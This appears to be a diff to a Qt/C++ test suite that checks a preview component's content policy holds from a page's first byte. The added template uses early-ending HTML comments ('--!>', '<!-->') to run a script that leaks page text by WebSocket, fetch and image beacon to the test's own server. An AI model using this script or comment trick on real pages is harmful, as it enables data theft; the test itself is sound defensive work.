@@ -78,6 +78,25 @@ setTimeout(function() { window.hostileLeaked = leaked; window.hostileDone = true
 </script></body></html>
 )PAGE";
 
+// A template whose opening a browser reads otherwise than a plain search for "-->" does: its
+// first comment ends early (@OPENING@ gives the form), and the script after it runs before
+// anything that follows, with the page's document type last. Once the page is built the
+// script sends the item's values out every way it can. @SRV@ and @WS@ are the test's server.
+const char kEarlyScriptTemplate[] = R"PAGE(@OPENING@<script>
+window.earlyRan = true;
+try { new WebSocket('@WS@/early'); } catch (e) {}
+document.addEventListener('DOMContentLoaded', function() {
+  var d = encodeURIComponent(document.body.innerText);
+  try { new WebSocket('@WS@/ws?' + d); } catch (e) {}
+  try { fetch('@SRV@/fetch?' + d, {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
+  new Image().src = '@SRV@/img?' + d;
+  window.leakTried = true;
+});
+</script> -->@DOCTYPE@<html class="framed"><head><title>early</title></head><body>
+<div id="main">%%POS4%% %%POS5%% %%POS3%% %%POS0%% %%POS1%% %%POS2%%</div>
+</body></html>
+)PAGE";
+
 } // namespace
 
 // The item preview runs downloaded templates and the collection's own texts: they read no
@@ -210,6 +229,44 @@ private slots:
         // Without the guard the same page sends the secret out.
         const QStringList control = unguardedRequests(s.f.preview.shownHtml(), s.f.preview.pageBaseUrl(), "TOP-SECRET-42");
         QVERIFY2(control.join('\n').contains("TOP-SECRET-42"), qPrintable(control.join(", ")));
+    }
+
+    // The content rules hold from the page's first byte, whatever the template puts before
+    // them: a comment that the browser ends early runs no script past them. The page keeps
+    // the rendering mode and the root element the browser gives it.
+    void policyFromTheFirstByte_data()
+    {
+        QTest::addColumn<QString>("opening");
+        QTest::addColumn<QString>("doctype"); // after the script
+        QTest::addColumn<QString>("mode");    // the page's rendering mode
+        QTest::newRow("comment ended by --!>") << "<!-- layout 3 --!>" << "<!DOCTYPE html>" << "BackCompat";
+        QTest::newRow("<!-->") << "<!-->" << "<!DOCTYPE html>" << "BackCompat";
+        QTest::newRow("<!--->") << "<!--->" << "<!DOCTYPE html>" << "BackCompat";
+        QTest::newRow("document type after a comment")
+            << "<!-- layout 3 --><!DOCTYPE html><!-- x -->" << "" << "CSS1Compat";
+    }
+
+    void policyFromTheFirstByte()
+    {
+        QFETCH(QString, opening);
+        QFETCH(QString, doctype);
+        QFETCH(QString, mode);
+        ShownPreview s;
+        QString text = QString::fromUtf8(kEarlyScriptTemplate);
+        text.replace("@OPENING@", opening)
+            .replace("@DOCTYPE@", doctype)
+            .replace("@SRV@", m_server->origin())
+            .replace("@WS@", QString(m_server->origin()).replace("http:", "ws:"));
+        s.f.writeTemplate("early.html", text.toUtf8());
+        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
+        s.show(ItemPageFixture::everyFieldLayout("early.html"));
+        QVERIFY2(waitFor(s.page(), "window.leakTried === true && document.body.innerText.indexOf('Penny Black') >= 0"),
+                 "the template's script did not run on the shown item");
+        settle();
+        verifyNothingArrived();
+        QCOMPARE(WebTest::evalJs(s.page(), "document.compatMode").toString(), mode);
+        QCOMPARE(WebTest::evalJs(s.page(), "document.documentElement.className").toString(), QString("framed"));
+        QCOMPARE(WebTest::evalJs(s.page(), "document.title").toString(), QString("early"));
     }
 
     // Item texts and the collection's area styles are the collection's: whatever markup they
